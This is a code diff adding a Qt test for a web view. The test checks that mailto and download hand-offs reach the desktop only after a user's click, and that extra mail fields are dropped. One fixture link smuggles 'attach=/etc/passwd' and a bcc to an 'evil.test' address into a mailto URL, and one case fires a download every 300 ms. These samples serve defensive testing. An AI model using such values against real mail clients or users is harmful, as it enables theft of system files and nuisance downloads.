@@ -25,6 +25,7 @@
 
 #include "app/page_texts.h"
 #include "platform/qt/skin_widgets.h"
+#include "platform/web/hand_off.h"
 #include "platform/web/portal_web_view.h"
 #include "platform/web/web_room.h"
 #include "tests/platform/gui_testing.h"
@@ -363,6 +364,55 @@ TEST_F(PortalWebViewTest, EveryPermissionIsRefusedAtOnce) {
     }
 }
 
+// A page that hands things to the desktop by itself, or from a click on #mail.
+constexpr char kHandingPage[] = R"html(<!doctype html>
+<body data-marker="handing">
+<a id="mail" href="mailto:tv@quorin.test?subject=hi&attach=/etc/passwd&bcc=x@evil.test"
+ style="display:block;width:300px;height:40px">mail</a>
+</body>)html";
+
+constexpr char kRefreshToMailPage[] = R"html(<!doctype html>
+<meta http-equiv="refresh" content="0;url=mailto:tv@quorin.test"><body>refresh</body>)html";
+
+// Downloads and other schemes reach the desktop only from a person's click just before, and
+// not twice at once; a mail address goes with its recipients, subject and body only.
+TEST_F(PortalWebViewTest, HandOffsOnlyFromAPerson) {
+    site.SetBody("/handing.htm", kHandingPage, "text/html");
+    site.SetBody("/refresh.htm", kRefreshToMailPage, "text/html");
+    site.SetFault("/to-mail", site::Fault::RedirectTo, "mailto:tv@quorin.test");
+    struct Case {
+        const char* what;
+        const char* script;  // run in the page, which no person touched
+    };
+    const Case unasked[] = {
+        {"a script's mailto", "location.href = 'mailto:tv@quorin.test'"},
+        {"a redirect to mailto", "location.href = '/to-mail'"},
+        {"a meta refresh to mailto", "location.href = '/refresh.htm'"},
+        {"downloads every 300 ms",
+         "setInterval(function () { location.href = '/file.bin'; }, 300)"},
+    };
+    for (const Case& c : unasked) {
+        ASSERT_TRUE(Load(view, Url("/handing.htm"))) << c.what;
+        desktop.opened.clear();
+        Eval(view, Js(c.script));
+        QTest::qWait(2500);
+        EXPECT_TRUE(desktop.opened.isEmpty())
+            << c.what << ": " << desktop.opened.first().toString().toStdString();
+    }
+
+    ASSERT_TRUE(Load(view, Url("/handing.htm")));
+    QTest::qWait(static_cast<int>(HandOffGate::kBetween.count()));
+    desktop.opened.clear();
+    ASSERT_TRUE(Click(view, "#mail"));
+    ASSERT_TRUE(WaitUntil([&] { return !desktop.opened.isEmpty(); }, 10000));
+    EXPECT_EQ(desktop.opened,
+              QList<QUrl>{QUrl(QStringLiteral("mailto:tv@quorin.test?subject=hi"))});
+    // A second click at once: not handed over again.
+    ASSERT_TRUE(Click(view, "#mail"));
+    QTest::qWait(1500);
+    EXPECT_EQ(desktop.opened.size(), 1);
+}
+
 TEST_F(PortalWebViewTest, DownloadsGoToTheBrowserAndNothingIsSaved) {
     const QStringList downloadFolders = {
         QStandardPaths::writableLocation(QStandardPaths::DownloadLocation),
@@ -374,6 +424,8 @@ TEST_F(PortalWebViewTest, DownloadsGoToTheBrowserAndNothingIsSaved) {
     for (const Case& c : {Case{"#download", "/file.bin"}, Case{"#attribute", "/saved.htm"}}) {
         SCOPED_TRACE(c.element);
         ASSERT_TRUE(Load(view, Url("/links.htm")));
+        // The hand-off before this one is far enough back (HandOffGate).
+        QTest::qWait(static_cast<int>(HandOffGate::kBetween.count()));
         desktop.opened.clear();
         const auto before = FilesUnder(downloadFolders);
         ASSERT_TRUE(Click(view, c.element));
